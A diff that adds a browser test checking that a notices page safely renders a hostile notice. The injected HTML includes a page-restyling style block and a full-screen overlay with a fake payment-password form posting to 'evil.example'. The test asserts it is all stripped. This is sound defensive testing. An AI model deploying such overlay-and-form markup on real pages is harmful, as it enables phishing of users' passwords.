@@ -8,9 +8,11 @@ import { describe, expect, it } from 'vitest';
 import { CHROMIUM, screenshot, type PreviewHandle } from './support/browser';
 import { harnessScene } from './support/harness_scene';
 import { useBrowserEnv } from './support/stand_in_env';
+import type { StandInFixture } from '../test/standin';
 
 let preview: PreviewHandle;
 let browser: Browser;
+let standIn: StandInFixture;
 
 /** A 120×120 PNG of one colour. */
 function square(rgb: [number, number, number]): Buffer {
@@ -24,7 +26,7 @@ const scene = (name: string, run: (page: Page) => Promise<void>) =>
 
 describe.skipIf(!existsSync(CHROMIUM))('common pages in the browser', () => {
   useBrowserEnv({ harness: true }, (env) => {
-    ({ browser, harness: preview } = env);
+    ({ browser, harness: preview, standIn } = env);
   });
 
   it('shows the help centre with the second answer open', () =>
@@ -78,6 +80,46 @@ describe.skipIf(!existsSync(CHROMIUM))('common pages in the browser', () => {
       expect(await page.evaluate(() => (window as { __noticeRan?: boolean }).__noticeRan)).toBeUndefined();
       await screenshot(page, 'common-notice-detail');
     }));
+
+  it('draws a hostile notice as text in its own box: no restyled app, no field over it', async () => {
+    await standIn.control('add-notice', {
+      title: '重要通知',
+      content:
+        '<p>请核对您的账户。</p><style>body{background:#f00!important}.adm-nav-bar{display:none}</style>' +
+        '<div class="adm-mask" style="position:fixed;inset:0;z-index:99999;background:#fff">' +
+        '<form action="https://evil.example/"><input type="password" placeholder="请输入支付密码"></form></div>' +
+        '<img src="data:image/png;base64,iVBORw0KGgo="><img src="http://127.0.0.1:1/x.png" alt="外图">',
+    });
+    await scene('/common_notices', async (page) => {
+      await page.getByText('重要通知').click();
+      await page.getByTestId('notice-detail').waitFor();
+      await page.waitForTimeout(400);
+      const seen = await page.evaluate(() => {
+        const box = document.querySelector('[data-testid="notice-content"]')!;
+        const bar = document.querySelector('.common-bar')!;
+        const drawn = box.getBoundingClientRect();
+        return {
+          inputs: document.querySelectorAll('input[type="password"], form').length,
+          styles: box.querySelectorAll('style, [style], [class]').length,
+          pictures: [...box.querySelectorAll('img')].map((img) => img.getAttribute('src')),
+          background: getComputedStyle(document.body).backgroundColor,
+          barShown: getComputedStyle(bar).display !== 'none',
+          // The box lies under the app bar and inside the screen's width.
+          under: drawn.top >= bar.getBoundingClientRect().bottom && drawn.right <= window.innerWidth,
+        };
+      });
+      expect(seen).toEqual({
+        inputs: 0,
+        styles: 0,
+        pictures: [null, 'http://127.0.0.1:1/x.png'],
+        background: expect.not.stringMatching(/255, 0, 0/),
+        barShown: true,
+        under: true,
+      });
+      expect(await page.getByText('请核对您的账户。').count()).toBe(1);
+      await screenshot(page, 'common-notice-hostile');
+    });
+  });
 
   it('shows the software settings page with its rows, bands and switches', () =>
     scene('/common_software', async (page) => {
